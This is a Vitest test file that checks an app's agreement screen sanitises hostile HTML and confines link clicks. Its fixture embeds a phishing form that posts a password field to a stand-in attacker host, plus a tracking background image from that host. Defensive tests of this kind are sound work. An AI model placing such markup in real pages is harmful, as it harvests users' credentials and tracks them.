// @vitest-environment jsdom
// DOMPurify fails open under happy-dom; the agreement's sanitising is seen on jsdom.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { device } from '@/platform'
import { mountApp, unmountApp } from '@/testing/mountApp'
import { plugSandbox, type PluggedSandbox } from '@/testing/sandboxHttp'

const ROUTE = '/pages/main/argument'

// an agreement that would collect a password for another site and take the app away
const HOSTILE =
  '<p>第一条 条款正文</p>' +
  '<form action="https://evil.example/steal"><input name="pw" placeholder="请输入密码"><select><option>1</option></select>' +
  '<textarea></textarea><button type="submit">同意并继续</button></form>' +
  '<p style="background:url(https://evil.example/t.png)">第二条</p>' +
  '<a href="https://example.com/rules">查看细则</a> <a href="#/pages/login/index">去登录</a> <a href="tel:10086">客服</a>'

let sb: PluggedSandbox

beforeEach(async () => {
  sb = await plugSandbox()
  // Kind 5 in the route is looked up as agreement code '5', so this row is the one the screen
  // shows. It must be replaced before the app is mounted.
  sb.sandbox.db.prepare('UPDATE agreements SET content = ? WHERE code = ?').run(HOSTILE, '5')
})

afterEach(async () => {
  await unmountApp()
  await sb.close()
})

describe('agreement screen', () => {
  it('shows the words of the agreement with no control and no loading style', async () => {
    const app = await mountApp(`${ROUTE}?type=5`)
    const text = app.top().find('[data-test=article]')
    // The words around the form must survive the removal of its controls, and the second paragraph
    // must keep its text while losing its background style.
    expect(text.text()).toContain('第一条 条款正文')
    expect(text.text()).toContain('第二条')
    expect(text.findAll('form, input, select, option, textarea, button')).toHaveLength(0)
    expect(text.html()).not.toContain('url(')
  })

  it('a link opens the outside browser for http(s) only and never moves the app', async () => {
    // The stub records the addresses and keeps a real window from opening.
    const open = vi.spyOn(device, 'openURL').mockReturnValue(true)
    const app = await mountApp(`${ROUTE}?type=5`)
    for (const name of ['查看细则', '去登录', '客服']) {
      const link = app.top().findAll('[data-test=article] a').find((a) => a.text() === name)!
      // Without cancelable, defaultPrevented would stay false whatever the handler did; bubbles
      // lets a listener on an enclosing element receive the click.
      const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
      link.element.dispatchEvent(ev)
      expect(ev.defaultPrevented).toBe(true)
    }
    await app.idle()
    // One call for three clicks: the in-app hash link and the tel link are stopped without being
    // opened, and the route list shows that neither navigated.
    expect(open.mock.calls).toEqual([['https://example.com/rules']])
    expect(app.routes()).toEqual([ROUTE])
  })
})
